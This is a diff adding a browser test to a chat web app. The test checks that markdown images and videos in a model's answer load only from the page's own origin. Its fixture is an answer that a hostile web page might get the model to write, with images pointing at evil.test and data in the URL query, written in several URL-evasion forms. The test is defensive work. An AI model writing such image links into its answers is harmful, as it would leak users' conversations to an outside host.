@@ -126,3 +126,33 @@ test('a design without a name saves as Velmik_Roket.ork with the declaration', a
   expect(file.suggestedFilename()).toBe('Velmik_Roket.ork');
   expect(await readFile((await file.path())!, 'utf8')).toBe(`${DECLARATION}\n<openrocket><rocket/></openrocket>`);
 });
+
+test('pictures and videos in an answer load only from the page\'s origin; others stay links the page never fetches', async ({ page }) => {
+  // The file's guard fails the test on any request to another origin.
+  await signUp(page);
+  // An answer as a hostile web page might have the model write it, with the conversation in the address.
+  const answer = [
+    '![a](https://evil.test/a.png?q=gizli)',
+    '![b](//evil.test/b.png)',
+    '![c](\\\\evil.test\\c.png)',
+    '![d](/\\evil.test/d.png)',
+    'video[v](https://evil.test/v.mp4)',
+    '![kendi](data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=)',
+  ].join('\n');
+  const figures = { tokens_per_second: 1, eval_count: 1, prompt_eval_count: 1, total_duration: 0.1, model: 'gemma4:e4b' };
+  await page.route('**/api/chat', (route) =>
+    route.fulfill({
+      status: 200,
+      headers: { 'content-type': 'application/x-ndjson' },
+      body: `${JSON.stringify({ message: { role: 'assistant', content: answer } })}\n${JSON.stringify({ verbose: figures })}\n`,
+    }),
+  );
+  await sendPrompt(page, 'bir resim göster');
+  const bubble = await waitForAnswer(page);
+  const links = bubble.locator('a.chat-media-link');
+  await expect(links).toHaveCount(5);
+  await expect(links.first()).toHaveAttribute('rel', 'noopener noreferrer');
+  await expect(links.first()).toHaveAttribute('target', '_blank');
+  await expect(bubble.locator('.chat-generated-image img')).toHaveCount(1);
+  await expect(bubble.locator('video')).toHaveCount(0);
+});
